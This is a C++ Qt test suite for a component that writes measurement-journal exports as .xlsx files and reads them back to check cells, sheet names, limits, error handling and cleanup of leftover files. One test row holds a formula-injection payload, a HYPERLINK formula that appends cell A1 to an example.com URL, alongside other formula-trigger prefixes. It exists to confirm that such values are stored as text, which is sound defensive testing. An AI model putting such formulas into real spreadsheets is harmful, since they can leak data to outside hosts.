/*
 * Runs the export against XlsxServer, which answers automation calls by building a workbook and
 * writing it as an .xlsx file, and checks that file by reading it back. Rig stands between the
 * server and the desktop: it answers whether a spreadsheet program is registered and records the
 * URLs that would be opened. On the usual path ExcelModule makes the calls, the end of the handler
 * writes and opens the file, and the recorded URL leads the test to it. Further tests work on the
 * automation objects directly to probe names and limits, save to a path of their own, or sweep
 * away workbooks left behind.
 */
#include "tests/export/TestXlsxServer.h"

#include "common/Errors.h"
#include "station/export/ExcelModule.h"
#include "station/export/JournalExport.h"
#include "station/export/XlsxServer.h"
#include "tests/export/XlsxReadBack.h"
#include "tests/support/LocaleScope.h"
#include "tests/support/ScriptedPrompts.h"

#include <QDir>
#include <QJsonArray>
#include <QTemporaryDir>
#include <QTest>
#include <cmath>
#include <limits>

namespace {

// A server that never asks the desktop and never launches a program: it says a spreadsheet program is
// registered and records what it would have opened.
struct Rig
{
    // The flag is captured by value, since the parameter is gone once construction ends, while the
    // server may ask at any later time. The opener captures this, so a Rig has to stay where it
    // was built and must not be copied or moved.
    explicit Rig(bool programRegistered = true)
        : server(XlsxServer::Options{[programRegistered] { return programRegistered; },
                                     [this](const QUrl& url) {
                                         // The reply reports success, as though a program had
                                         // taken the file.
                                         opened << url;
                                         return true;
                                     },
                                     temp.path(), QString()}),
          excel(server, prompts)
    {}

    // Members are built in the order declared here: the folder before the server that is given its
    // path, the list before the opener that appends to it, the server and prompts before the
    // module that uses them. Destruction runs backwards, so the module and server are gone before
    // the folder is deleted with its files.
    QTemporaryDir temp;
    QList<QUrl> opened;
    XlsxServer server;
    ScriptedPrompts prompts;
    ExcelModule excel;
};

// The texts have a decimal comma, so a test that exports them needs the Russian locale. 12,3456
// comes back as 12.35, and the tie 8,125, which is 812.5 hundredths, as the even 8.12.
JournalExport threeRows()
{
    JournalExport j;
    j.rows = {{"1", "10"}, {"2", "12,3456"}, {"3", "7"}};
    j.edizmNm = true;
    j.nominalEdizm = 500;
    j.loBorderText = QStringLiteral("8,125");
    j.hiBorderText = QStringLiteral("16");
    return j;
}

QDateTime fixedNow()
{
    return QDateTime(QDate(2024, 3, 5), QTime(7, 8, 9));
}

// A new workbook with two sheets, "Лист1" and "Лист2"; the first is returned.
std::unique_ptr<AutomationObject> twoSheetBook(ExcelModule& excel)
{
    // ExcelStart must have succeeded before, since the application pointer is used without a
    // check.
    AutomationObject& app = *excel.ExcelApp();
    // Has to precede Add, which takes the number of sheets from it.
    app.put(QStringLiteral("SheetsInNewWorkbook"), QVariant::fromValue(qint8(2)));
    app.callObject(QStringLiteral("WorkBooks"))->call(QStringLiteral("Add"));
    // The workbook object in the middle is released when this statement ends; the sheet handed to
    // the caller must work without it.
    return app.getObject(QStringLiteral("WorkBooks"), {1})->getObject(QStringLiteral("WorkSheets"), {1});
}

// The sheet of threeRows() exported at fixedNow(), as a spreadsheet program reads it from the file.
void compareJournalSheet(const QJsonObject& book)
{
    // A failed QCOMPARE leaves this helper but not the test that called it, so the callers make it
    // their last step. Comparing the whole array also shows that there is no second sheet.
    QCOMPARE(book[QStringLiteral("sheets")].toArray(), QJsonArray{QStringLiteral("ЗЕТРА журнал измерений")});

    // Widths are in characters; the file adds the cell padding, less than one character.
    const QJsonObject columns = book[QStringLiteral("columns")].toObject();
    const double widthA = columns[QStringLiteral("A")].toObject()[QStringLiteral("width")].toDouble();
    const double widthB = columns[QStringLiteral("B")].toObject()[QStringLiteral("width")].toDouble();
    QVERIFY2(widthA >= 30 && widthA < 31, qPrintable(QString::number(widthA)));
    QVERIFY2(widthB >= 15 && widthB < 16, qPrintable(QString::number(widthB)));
    QCOMPARE(columns[QStringLiteral("A")].toObject()[QStringLiteral("horizontal")].toString(),
             QStringLiteral("left"));
    // The reader must give an explicit null here: a key that is absent reads as undefined, for
    // which isNull() is false. The export aligns column 1 only.
    QVERIFY(columns[QStringLiteral("B")].toObject()[QStringLiteral("horizontal")].isNull());

    // A QJsonValue knows its own type, so texts and numbers fit into one list and "3" does not
    // equal 3. That matters for B6, where the count of rows is a text, while the values below it
    // are numbers.
    struct Expected
    {
        const char* ref;
        const char* type; // openpyxl: "s" text, "n" number
        QJsonValue value;
    };
    const QList<Expected> expected = {
        {"A1", "s", QStringLiteral("Единица измерения")},
        {"B1", "s", QStringLiteral("Нм")},
        {"A2", "s", QStringLiteral("Дата/время сохранения отчета")},
        {"B2", "s", QStringLiteral("2024-03-05 07:08:09")},
        {"A3", "s", QStringLiteral("Номинал датчика")},
        {"B3", "n", 500},
        {"A4", "s", QStringLiteral("Нижняя граница диапазона")},
        {"B4", "n", 8.12},
        {"A5", "s", QStringLiteral("Верхняя граница диапазона")},
        {"B5", "n", 16},
        {"A6", "s", QStringLiteral("Количество измерений")},
        {"B6", "s", QStringLiteral("3")},
        {"A8", "s", QStringLiteral("Измерения")},
        {"B8", "s", QStringLiteral("Значения")},
        {"A9", "s", QStringLiteral("1")},
        {"B9", "n", 10},
        {"A10", "s", QStringLiteral("2")},
        {"B10", "n", 12.35},
        {"A11", "s", QStringLiteral("3")},
        {"B11", "n", 7},
    };
    const QJsonObject cells = book[QStringLiteral("cells")].toObject();
    QStringList refs;
    for (const Expected& e : expected) {
        const QString ref = QString::fromLatin1(e.ref);
        refs << ref;
        const QJsonObject c = cells[ref].toObject();
        // A cell that is absent gives an empty object; checking for it first makes the failure
        // name the cell.
        QVERIFY2(!c.isEmpty(), e.ref);
        QCOMPARE(c[QStringLiteral("type")].toString(), QString::fromLatin1(e.type));
        // Numbers are compared exactly, as doubles: what the file holds for 12.35 must parse to
        // the same double as the literal.
        QCOMPARE(c[QStringLiteral("value")], e.value);
        // A cell of column A takes the column's alignment, as in the application.
        QCOMPARE(c[QStringLiteral("horizontal")].toString(),
                 ref.startsWith(u'A') ? QStringLiteral("left") : QString());
    }
    // Nothing else: row 7 is empty and nothing follows row 11.
    QStringList actualRefs = cells.keys();
    // Sorted as text, "A10" comes before "A2". That does no harm, as both lists are sorted by the
    // same rule.
    actualRefs.sort();
    refs.sort();
    QCOMPARE(actualRefs, refs);
}

} // namespace

void TestXlsxServer::exportedWorkbookReadsBack()
{
    LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
    Rig rig;
    QVERIFY(rig.temp.isValid());
    exportJournal(rig.excel, rig.prompts, threeRows(), fixedNow);
    QVERIFY(rig.prompts.shown.isEmpty());

    QCOMPARE(rig.opened.size(), 1);
    // The opener receives a URL, so the path has to be taken out of it before the file can be
    // checked.
    const QString path = rig.opened[0].toLocalFile();
    QVERIFY(QFileInfo::exists(path));
    QVERIFY(path.endsWith(QLatin1String(".xlsx")));
    // In a folder of its own below the temporary folder.
    QCOMPARE(QFileInfo(QFileInfo(path).absolutePath()).absolutePath(), QDir(rig.temp.path()).absolutePath());

    // Everything above works without the reader, so it is checked first. A reason to skip leaves
    // only the contents unchecked, whereas an error from the reader fails the test.
    const XlsxReadBack read = readXlsx(path);
    if (!read.skip.isEmpty())
        QSKIP(qPrintable(read.skip));
    QVERIFY2(read.error.isEmpty(), qPrintable(read.error));
    compareJournalSheet(read.content);
}

void TestXlsxServer::opensWhenHandlerHasFinished_data()
{
    QTest::addColumn<bool>("visible");
    QTest::addColumn<int>("opened");

    QTest::newRow("visible application") << true << 1;
    // A hidden application shows nothing, as the real one would not.
    QTest::newRow("hidden application") << false << 0;
}

// Ties the opening to the end of the handler: after the calls alone nothing has been opened,
// whatever the visibility, and the first handlerFinished() opens the workbook if the application
// is visible.
void TestXlsxServer::opensWhenHandlerHasFinished()
{
    QFETCH(bool, visible);
    QFETCH(int, opened);

    Rig rig;
    QVERIFY(rig.excel.ExcelStart(true, visible));
    rig.excel.ExcelNewBook();
    rig.excel.ExcelSetText(1, 1, QStringLiteral("x"));
    QCOMPARE(rig.opened.size(), 0);

    rig.server.handlerFinished();
    QCOMPARE(rig.opened.size(), opened);
    // A workbook is shown once, not again at every later handler.
    rig.server.handlerFinished();
    QCOMPARE(rig.opened.size(), opened);
}

void TestXlsxServer::partialWorkbookShownAfterError()
{
    LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
    Rig rig;
    JournalExport j = threeRows();
    // Index 1 is the second journal row, which goes to sheet row 10, as the table starts in row 9.
    // The text begins like a number but has to be refused as a whole, not cut to 12.3.
    j.rows[1].value = QStringLiteral("12,3x");
    // The error still reaches the caller, but by then the workbook has been finished and opened
    // with what was written so far.
    QVERIFY_THROWS_EXCEPTION(ConversionError, exportJournal(rig.excel, rig.prompts, j, fixedNow));

    QCOMPARE(rig.opened.size(), 1);
    const XlsxReadBack read = readXlsx(rig.opened[0].toLocalFile());
    if (!read.skip.isEmpty())
        QSKIP(qPrintable(read.skip));
    QVERIFY2(read.error.isEmpty(), qPrintable(read.error));
    const QJsonObject cells = read.content[QStringLiteral("cells")].toObject();
    // Written up to the key of the row whose value failed.
    QCOMPARE(cells[QStringLiteral("A10")].toObject()[QStringLiteral("value")].toString(),
             QStringLiteral("2"));
    QVERIFY(!cells.contains(QStringLiteral("B10")));
    QVERIFY(!cells.contains(QStringLiteral("A11")));
}

// A text a spreadsheet program would take as a formula, written through the export's cell operation,
// reads back from the file as the text it is, without the apostrophe that keeps it text in the
// application; a negative number stays a number.
void TestXlsxServer::textCellsReadBackAsTyped_data()
{
    QTest::addColumn<QString>("written"); // "text" or "number"
    QTest::addColumn<QString>("input");
    QTest::addColumn<QString>("type");
    // A JSON value lets one column expect either a text or a number, and the comparison tells the
    // two apart.
    QTest::addColumn<QJsonValue>("value");
    const QString link = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"ok\")");
    QTest::newRow("=") << "text" << link << "s" << QJsonValue(link);
    // The start of a phone number: an everyday text that a spreadsheet program would try to
    // calculate.
    QTest::newRow("+") << "text"
                       << "+7 (495) 123"
                       << "s" << QJsonValue("+7 (495) 123");
    QTest::newRow("-") << "text"
                       << "-2+3"
                       << "s" << QJsonValue("-2+3");
    QTest::newRow("@") << "text"
                       << "@SUM(1+1)"
                       << "s" << QJsonValue("@SUM(1+1)");
    QTest::newRow("tab") << "text"
                         << "\t=1+1"
                         << "s" << QJsonValue("\t=1+1");
    // A bare carriage return in XML is read as a line feed, so getting it back unchanged shows
    // that it was written in an escaped form.
    QTest::newRow("CR") << "text"
                        << "\r=1+1"
                        << "s" << QJsonValue("\r=1+1");
    QTest::newRow("an ordinary name") << "text"
                                      << "Линия 1, пост 2"
                                      << "s" << QJsonValue("Линия 1, пост 2");
    // The leading minus matters to text cells alone; ExcelSetNumber converts the text and writes a
    // number.
    QTest::newRow("a negative number") << "number"
                                       << "-5"
                                       << "n" << QJsonValue(-5);
}

void TestXlsxServer::textCellsReadBackAsTyped()
{
    QFETCH(QString, written);
    QFETCH(QString, input);
    QFETCH(QString, type);
    QFETCH(QJsonValue, value);
    // No locale is set, because the only number among the rows, "-5", has no decimal separator.
    Rig rig;
    QVERIFY(rig.excel.ExcelStart(true, true));
    rig.excel.ExcelNewBook();
    if (written == "text")
        rig.excel.ExcelSetText(9, 2, input);
    else
        rig.excel.ExcelSetNumber(9, 2, input);
    rig.server.handlerFinished();
    QCOMPARE(rig.opened.size(), 1);

    const XlsxReadBack read = readXlsx(rig.opened[0].toLocalFile());
    if (!read.skip.isEmpty())
        QSKIP(qPrintable(read.skip));
    QVERIFY2(read.error.isEmpty(), qPrintable(read.error));
    // Row 9, column 2 in the calls is B9 in the file.
    const QJsonObject cell =
        read.content[QStringLiteral("cells")].toObject()[QStringLiteral("B9")].toObject();
    QCOMPARE(cell[QStringLiteral("type")].toString(), type);
    QCOMPARE(cell[QStringLiteral("value")], value);
}

void TestXlsxServer::sheetNameRefused_data()
{
    QTest::addColumn<QString>("name");
    // A fragment of the message peculiar to one rule, so a name refused for some other reason
    // fails the test.
    QTest::addColumn<QString>("reason");

    QTest::newRow("empty") << QString() << QStringLiteral("пустым");
    // The limit counts characters and not bytes: this letter takes two bytes in UTF-8, yet 31 of
    // them are accepted in the test below.
    QTest::newRow("32 characters") << QString(32, u'Ж') << QStringLiteral("длиннее 31");
    // Each character stands between two letters, so it is refused for what it is and not for its
    // place, unlike the apostrophe, which matters only at the ends.
    for (const char* c : {"\\", "/", "?", "*", ":", "[", "]"})
        QTest::addRow("contains %s", c) << QStringLiteral("a%1b").arg(QLatin1String(c))
                                        << QStringLiteral("знак «%1»").arg(QLatin1String(c));
    QTest::newRow("control character") << QStringLiteral("a\tb") << QStringLiteral("управляющие");
    QTest::newRow("leading apostrophe") << QStringLiteral("'ab") << QStringLiteral("апострофом");
    QTest::newRow("trailing apostrophe") << QStringLiteral("ab'") << QStringLiteral("апострофом");
    // Written in lower case, so the reserved word is matched without regard to case. It is matched
    // as a whole, too: "Historical" is accepted.
    QTest::newRow("History") << QStringLiteral("history") << QStringLiteral("зарезервировано");
    // The other sheet is "Лист2": the same name in other letter case, Cyrillic included.
    QTest::newRow("other sheet, Cyrillic case") << QStringLiteral("ЛИСТ2") << QStringLiteral("уже есть");
    QTest::newRow("other sheet, same case") << QStringLiteral("Лист2") << QStringLiteral("уже есть");
}

void TestXlsxServer::sheetNameRefused()
{
    QFETCH(QString, name);
    QFETCH(QString, reason);

    Rig rig;
    QVERIFY(rig.excel.ExcelStart(true, false));
    auto sheet = twoSheetBook(rig.excel);

    // Stays empty if the name is taken without an error, and then the check of the message's
    // beginning fails.
    QString message;
    try {
        sheet->put(QStringLiteral("Name"), name);
    } catch (const AutomationError& e) {
        message = e.text();
    }
    QVERIFY2(message.startsWith(QStringLiteral("Недопустимое имя листа \"%1\"").arg(name)),
             qPrintable(message));
    QVERIFY2(message.contains(reason), qPrintable(message));
    // A refused name leaves the sheet under the name it was created with.
    QCOMPARE(sheet->get(QStringLiteral("Name")).toString(), QStringLiteral("Лист1"));
}

void TestXlsxServer::sheetNameAccepted_data()
{
    QTest::addColumn<QString>("name");

    QTest::newRow("journal sheet") << QStringLiteral("ЗЕТРА журнал измерений");
    // The longest name allowed, one character short of the refused 32.
    QTest::newRow("31 characters") << QString(31, u'Ж');
    QTest::newRow("inner apostrophe") << QStringLiteral("It's");
    QTest::newRow("starts like History") << QStringLiteral("Historical");
    // Its own name in other letter case is no clash.
    QTest::newRow("own name, other case") << QStringLiteral("ЛИСТ1");
}

void TestXlsxServer::sheetNameAccepted()
{
    QFETCH(QString, name);

    Rig rig;
    // Visible, since the workbook of a hidden application is not opened and the test would have no
    // path to look at.
    QVERIFY(rig.excel.ExcelStart(true, true));
    auto sheet = twoSheetBook(rig.excel);
    sheet->put(QStringLiteral("Name"), name);
    QCOMPARE(sheet->get(QStringLiteral("Name")).toString(), name);
    // The sheet is released before the handler ends, as the export does with its own intermediate
    // objects.
    sheet.reset();

    // libxlsxwriter takes every name accepted here: the file is written.
    rig.server.handlerFinished();
    QCOMPARE(rig.opened.size(), 1);
    QVERIFY(QFileInfo::exists(rig.opened[0].toLocalFile()));
}

void TestXlsxServer::callRefused_data()
{
    QTest::addColumn<QString>("target"); // "app", "sheet" or "column" (column A)
    // A DispatchKind as a plain number; the test casts it back.
    QTest::addColumn<int>("kind");
    QTest::addColumn<QString>("member");
    QTest::addColumn<QVariantList>("args");
    QTest::addColumn<QVariant>("value");

    const int get = int(DispatchKind::Get);
    const int put = int(DispatchKind::Put);
    // Rows and columns of cells are passed by reference, as the export passes them, while the
    // indexes of Columns and WorkBooks are plain integers.
    const auto ref = [](qint32 v) { return QVariant::fromValue(Int32Ref{v}); };
    QTest::newRow("unknown member") << "sheet" << get << "Nonsense" << QVariantList() << QVariant();
    // Rows run from 1 to 1048576 and columns from 1 to 16384, so the cases here are zero and the
    // first number past either end.
    QTest::newRow("row 0") << "sheet" << put << "Cells" << QVariantList{ref(0), ref(1)} << QVariant(1.0);
    QTest::newRow("row past the last")
        << "sheet" << put << "Cells" << QVariantList{ref(1048577), ref(1)} << QVariant(1.0);
    QTest::newRow("column past the last")
        << "sheet" << put << "Cells" << QVariantList{ref(1), ref(16385)} << QVariant(1.0);
    QTest::newRow("cells without column")
        << "sheet" << put << "Cells" << QVariantList{ref(1)} << QVariant(1.0);
    // A number cell can hold finite values only, so NaN has to be stopped before it reaches the
    // file.
    QTest::newRow("not a finite number") << "sheet" << put << "Cells" << QVariantList{ref(1), ref(1)}
                                         << QVariant(std::numeric_limits<double>::quiet_NaN());
    QTest::newRow("value of no cell type")
        << "sheet" << put << "Cells" << QVariantList{ref(1), ref(1)} << QVariant(QDate(2024, 1, 1));
    // One character more than the 32767 that a cell can take.
    QTest::newRow("text too long") << "sheet" << put << "Cells" << QVariantList{ref(1), ref(1)}
                                   << QVariant(QString(32768, u'x'));
    QTest::newRow("column 0") << "sheet" << get << "Columns" << QVariantList{0} << QVariant();
    QTest::newRow("width over 255") << "column" << put << "ColumnWidth" << QVariantList() << QVariant(256);
    // The export itself uses 2, which reads back as "left".
    QTest::newRow("unknown alignment")
        << "column" << put << "HorizontalAlignment" << QVariantList() << QVariant(99);
    QTest::newRow("no sheets in new workbook")
        << "app" << put << "SheetsInNewWorkbook" << QVariantList() << QVariant(0);
    // ExcelNewBook has added a single workbook, and indexes start at 1, so 2 names nothing.
    QTest::newRow("second workbook of one") << "app" << get << "WorkBooks" << QVariantList{2} << QVariant();
}

void TestXlsxServer::callRefused()
{
    QFETCH(QString, target);
    QFETCH(int, kind);
    QFETCH(QString, member);
    QFETCH(QVariantList, args);
    QFETCH(QVariant, value);

    Rig rig;
    QVERIFY(rig.excel.ExcelStart(true, true));
    rig.excel.ExcelNewBook();
    AutomationObject& app = *rig.excel.ExcelApp();
    // The sheet and the column are fetched before the refused call and read after it, so the
    // checks also show that objects already held go on working.
    auto sheet =
        app.getObject(QStringLiteral("WorkBooks"), {1})->getObject(QStringLiteral("WorkSheets"), {1});
    auto column = sheet->getObject(QStringLiteral("Columns"), {1});
    // A borrowed pointer: the application belongs to the module, the sheet and column to the
    // variables above, and all of them outlast its use.
    AutomationObject* object = target == QLatin1String("app")     ? &app
                               : target == QLatin1String("sheet") ? sheet.get()
                                                                  : column.get();

    // Gets and puts both go through invoke(); for a get the value is an invalid variant.
    QVERIFY_THROWS_EXCEPTION(AutomationError, object->invoke(DispatchKind(kind), member, args, value));
    // A refused call changes nothing: the sheet set up by ExcelNewBook is still as it was, and empty.
    QCOMPARE(sheet->get(QStringLiteral("Name")).toString(), QStringLiteral("ЗЕТРА журнал измерений"));
    QCOMPARE(column->get(QStringLiteral("ColumnWidth")).toDouble(), 30.0);
    QVERIFY(!sheet->get(QStringLiteral("Cells"), {1, 1}).isValid());
    // ExcelNewBook has set this to 1, and the refused 0 must not take its place.
    QCOMPARE(app.get(QStringLiteral("SheetsInNewWorkbook")).toInt(), 1);
}

void TestXlsxServer::registeredOnlyForExcel_data()
{
    QTest::addColumn<bool>("programRegistered");
    QTest::addColumn<QString>("progId");
    QTest::addColumn<bool>("registered");

    QTest::newRow("excel") << true << "Excel.Application" << true;
    // Programmatic identifiers are looked up without regard to letter case.
    QTest::newRow("excel, other case") << true << "excel.application" << true;
    QTest::newRow("another application") << true << "Word.Application" << false;
    // The identifier is right, but the rig answers that no spreadsheet program is there, and that
    // decides.
    QTest::newRow("no spreadsheet program") << false << "Excel.Application" << false;
}

void TestXlsxServer::registeredOnlyForExcel()
{
    QFETCH(bool, programRegistered);
    QFETCH(QString, progId);
    QFETCH(bool, registered);

    Rig rig(programRegistered);
    QCOMPARE(rig.server.isRegistered(progId), registered);
    // Creating has to agree with the answer above: an object where the identifier is registered,
    // and otherwise an error rather than a null pointer.
    if (registered)
        QVERIFY(rig.server.create(progId) != nullptr);
    else
        QVERIFY_THROWS_EXCEPTION(AutomationError, rig.server.create(progId));
}

void TestXlsxServer::workbookSavedToFile()
{
    LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
    QTemporaryDir dir;
    // A file name outside ASCII, so the path's encoding on its way to the file is tested along
    // with the contents.
    const QString path = dir.filePath(QStringLiteral("журнал.xlsx"));
    ScriptedPrompts prompts;
    // The caller passes neither a module nor a server, just the prompts, path, journal and clock,
    // and the sheet must still come out the same as through exportJournal.
    saveJournalWorkbook(prompts, path, threeRows(), fixedNow);
    QVERIFY(prompts.shown.isEmpty());
    // The file alone: nothing written for it is left beside it.
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
             QStringList{QStringLiteral("журнал.xlsx")});

    const XlsxReadBack read = readXlsx(path);
    if (!read.skip.isEmpty())
        QSKIP(qPrintable(read.skip));
    QVERIFY2(read.error.isEmpty(), qPrintable(read.error));
    compareJournalSheet(read.content);
}

void TestXlsxServer::workbookFileNotWrittenAfterError_data()
{
    QTest::addColumn<QByteArray>("old"); // null: no file there before
    // A default QByteArray is null, which is how the test tells "no file" from a file with
    // contents.
    QTest::newRow("new file") << QByteArray();
    QTest::newRow("file replaced") << QByteArray("an older workbook");
}

void TestXlsxServer::workbookFileNotWrittenAfterError()
{
    QFETCH(QByteArray, old);
    LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("журнал.xlsx"));
    if (!old.isNull()) {
        // Lives in this block only, so the file is closed and its bytes are written before the
        // save begins. The contents need not be a workbook, as they are merely compared
        // afterwards.
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(old);
    }
    JournalExport j = threeRows();
    j.rows[1].value = QStringLiteral("12,3x");
    ScriptedPrompts prompts;
    // The opposite of partialWorkbookShownAfterError(): on the same bad value the opened export
    // shows what it has, while the saved file is given up altogether.
    QVERIFY_THROWS_EXCEPTION(ConversionError, saveJournalWorkbook(prompts, path, j, fixedNow));

    // A workbook cut short is no file to keep: the old one stays as it was, a new one is not made.
    QFile f(path);
    if (old.isNull()) {
        QVERIFY(!f.exists());
    } else {
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), old);
    }
    // Counting hidden entries too shows that no temporary file stays behind after the error: the
    // folder holds the old file or nothing.
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot).size(),
             old.isNull() ? 0 : 1);
}

void TestXlsxServer::leftoverWorkbooksRemoved_data()
{
    QTest::addColumn<QString>("change");
    QTest::addColumn<bool>("removed");

    // The plain case, which must be removed. The rows below each change one thing about it, and
    // that one thing must be enough to keep the workbook.
    QTest::newRow("as written") << "none" << true;
    // The operator saved work into it: it is theirs now.
    QTest::newRow("saved into") << "saved into" << false;
    // Still open in LibreOffice, which marks open files beside them.
    QTest::newRow("open in LibreOffice") << "lock file" << false;
    QTest::newRow("another file beside it") << "extra file" << false;
    // Written lately: a program may be on its way to read it.
    QTest::newRow("written lately") << "recent" << false;
    QTest::newRow("a folder of another name") << "renamed" << false;
    // A link with our folder's name must not lead to removing what it points to.
    QTest::newRow("a link to the folder") << "link" << false;
}

// Makes a real leftover by exporting, applies the row's change, sweeps the folder and looks
// whether the workbook is still there. The variable workbook follows the file when a change moves
// it.
void TestXlsxServer::leftoverWorkbooksRemoved()
{
    QFETCH(QString, change);
    QFETCH(bool, removed);

    LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
    Rig rig;
    exportJournal(rig.excel, rig.prompts, threeRows(), fixedNow);
    QCOMPARE(rig.opened.size(), 1);
    QString workbook = rig.opened[0].toLocalFile();
    const QString folder = QFileInfo(workbook).absolutePath();
    // The prefix marks a folder as one of ours. It is checked here because the renamed and linked
    // cases depend on it.
    QVERIFY(QFileInfo(folder).fileName().startsWith(QLatin1String("zetra-xlsx-")));
    // The sweep takes only what was written before this time. A minute ahead makes the file just
    // written old enough; the "recent" case moves the limit an hour back, so the same file becomes
    // too new.
    QDateTime writtenBefore = QDateTime::currentDateTime().addSecs(60);

    // Append mode adds to an existing file and creates one that is not there, so the same lambda
    // changes the workbook and puts files beside it. The file is closed on return, before the
    // sweep.
    const auto touch = [](const QString& path, const QByteArray& bytes) {
        QFile f(path);
        QVERIFY(f.open(QIODevice::Append));
        f.write(bytes);
    };
    if (change == QLatin1String("saved into")) {
        touch(workbook, "saved by the operator");
    } else if (change == QLatin1String("lock file")) {
        // For book.xlsx this gives .~lock.book.xlsx#. The leading dot makes it a hidden file on
        // Unix, so a listing without hidden entries would miss it.
        touch(QDir(folder).filePath(QStringLiteral(".~lock.%1#").arg(QFileInfo(workbook).fileName())), "x");
    } else if (change == QLatin1String("extra file")) {
        touch(QDir(folder).filePath(QStringLiteral("notes.txt")), "x");
    } else if (change == QLatin1String("recent")) {
        writtenBefore = QDateTime::currentDateTime().addSecs(-3600);
    } else if (change == QLatin1String("renamed")) {
        // The new folder is still inside the swept one, so nothing but its name keeps it.
        const QString renamed = QDir(rig.temp.path()).filePath(QStringLiteral("other-folder"));
        QVERIFY(QDir().rename(folder, renamed));
        workbook = QDir(renamed).filePath(QFileInfo(workbook).fileName());
    } else if (change == QLatin1String("link")) {
        // This folder is deleted with its contents when the block ends, so the case has to sweep,
        // check and return in here instead of going on to the common part below.
        QTemporaryDir elsewhere;
        const QString moved = QDir(elsewhere.path()).filePath(QStringLiteral("kept"));
        QVERIFY(QDir().rename(folder, moved));
        // The link takes over the folder's former path and name, so the sweep comes across it just
        // where the folder used to be.
        QVERIFY(QFile::link(moved, folder));
        workbook = QDir(moved).filePath(QFileInfo(workbook).fileName());
        removeLeftoverWorkbooks(rig.temp.path(), writtenBefore);
        QVERIFY(QFileInfo::exists(workbook));
        return;
    }
    // A QVERIFY that fails inside touch returns from the lambda alone, so the test has to ask
    // whether it has already failed before it goes on to the sweep.
    if (QTest::currentTestFailed())
        return;

    removeLeftoverWorkbooks(rig.temp.path(), writtenBefore);
    QCOMPARE(QFileInfo::exists(workbook), !removed);
    // The folder made for the workbook goes with it, so the temporary folder ends up empty, hidden
    // entries included.
    if (removed)
        QVERIFY(QDir(rig.temp.path())
                    .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot)
                    .isEmpty());
}
